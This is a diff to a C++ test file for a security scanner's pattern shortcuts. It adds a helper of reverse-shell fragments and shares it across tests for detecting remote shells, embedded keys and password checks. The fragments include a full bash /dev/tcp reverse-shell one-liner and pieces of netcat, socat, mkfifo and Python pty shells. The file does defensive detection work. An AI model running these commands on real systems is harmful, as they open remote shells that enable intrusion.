@@ -107,6 +107,16 @@ std::vector<std::string> assignPieces() {
           ":=", "=>", "=~", ">", "~", ".", ":", "$_GET['q']", "'s'", "\"v\"", "f(x)", "\xE9"};
 }
 
+// The remote-shell one-liners, netcat's spelled in every case and run
+// into other words.
+std::vector<std::string> revShellPieces() {
+  return {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "sh -i", "nc ", "ncat.exe ", "NC.EXE\t", "Nc", "nC", "nc",
+          "ncat", "NCAT", "func ", "sync", "-e ", "-c ", "-E ", "cmd", "CMD.exe", "/bin/sh", "sh", "bash", " ",
+          "\t", "\n", "\r", "\f", "\v", "x", "_", "|", ";", "socat ", "exec:'/bin/bash'", "mkfifo /tmp/f",
+          "| nc 1 2", "<&3 >&3", "<& %d >& %d", "open(STDIN, \">&", "os.dup2(s.fileno(),0) pty.spawn",
+          "fsockopen(", "shell_exec('sh", "TCPSocket.new(", "system(c", "9 0>&1", "/dev/udp/h/53", ".", "a"};
+}
+
 // Decoding calls in their languages, their words run into others.
 std::vector<std::string> decodePieces() {
   return {"Buffer", ".from(", "atob(", "b64decode(", "urlsafe_", "b85decode", "decodestring", "zlib", "lzma",
@@ -127,7 +137,7 @@ const std::string& hexNameCallText() {
 TEST(Shortcuts, ChecksNeverHideAMatch) {
   const pieced cases[] = {
       {"embedded constant", pat::kEmbeddedConst, shortcut::kEmbeddedConst,
-       {"public_key = ", "ROOT_CERT: str = ", "verifyKey=", "b", "u8", "\"", "'", "`", "MIIBIjANBgkqhkiG9w0BAQEF",
+       {"public_key = ", "ROOT_CERT: str = ", "verifyKey=", "b", "u8", "B", "U8", "R", "u", "=", ":", "\"", "'", "`", "MIIBIjANBgkqhkiG9w0BAQEF",
         "AAOCAQ8AMIIBCgKCAQEA", "+/=", " ", "\n", "\t", ",", "x"}},
       {"hex key", pat::kHexKey, shortcut::kHexKey,
        {"fingerprint = ", "pin: ", "KEY=", "r", "\"", "'", "`", "0123456789abcdef", "DEADBEEFcafe0000", std::string(62, 'a'), std::string(64, 'F'), "ab:",
@@ -150,6 +160,7 @@ TEST(Shortcuts, ChecksNeverHideAMatch) {
        {"Buffer", "buffer", ".from(", " . ", "from", "(", ")", "\"hex\"", "'base64'", "\"hex'", "hex", "atob",
         "unhexlify", ".fromhex", "fromhex", "b64decode", "b16decode", "unescape", "hex2bin", "base64_decode",
         "decodeHex", "hexToString", "x", "_", " ", "\n", "\t", ",", "'", "\""}},
+      {"remote shell", pat::kRevShellAny, shortcut::kRevShellAny, revShellPieces()},
   };
   std::mt19937 rng(5);
   for (const auto& c : cases) {
@@ -201,12 +212,11 @@ TEST(Shortcuts, FindWhatTheEngineFinds) {
 // holds one of them, in any case.
 TEST(Shortcuts, NeedsHoldForWhatEachMatches) {
   const pieced cases[] = {
-      {"remote shell", pat::kRevShellAny, shortcut::kRevShellAny,
-       {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "sh -i", "nc ", "ncat.exe ", "NC.EXE\t", "-e ", "-c ", "-E ",
-        "cmd", "CMD.exe", "/bin/sh", "sh", "bash", " ", "\t", "\n", "\r", "\f", "x", "|", ";", "socat ",
-        "exec:'/bin/bash'", "mkfifo /tmp/f", "| nc 1 2", "<&3 >&3", "<& %d >& %d", "open(STDIN, \">&",
-        "os.dup2(s.fileno(),0) pty.spawn", "fsockopen(", "shell_exec('sh", "TCPSocket.new(", "system(c", "9 0>&1",
-        "/dev/udp/h/53"}},
+      {"remote shell", pat::kRevShellAny, shortcut::kRevShellAny, revShellPieces()},
+      {"embedded constant", pat::kEmbeddedConst, shortcut::kEmbeddedConst,
+       {"public_key = \"", "PubKey: str = '", "ROOT_CERT=`", "CaCert =b\"", "trusted_key: u8'", "verifyingKey=r\"",
+        "Verify_Key", "update_key", "RELEASEKEY", "public", "key", "\"", "'", "`",
+        "MIIBIjANBgkqhkiG9w0BAQEFAAOCAQ8AMIIBCgKCAQEA", "AAOCAQ8AMIIBCgKCAQEA", "+/=", " ", "\n", "x"}},
       {"password line", pat::kAuthLine, shortcut::kAuthLine,
        {"strcmp(", "STRNCASECMP (", "memcmp(", "user->", "PASSWORD", "passwd", "Pwd", "pwd_", "passphrase",
         "MasterKey", "master_pass", "backdoor", "x", "_", " ", ",", "==", "!=", ".equals(", ".EqualsIgnoreCase (",
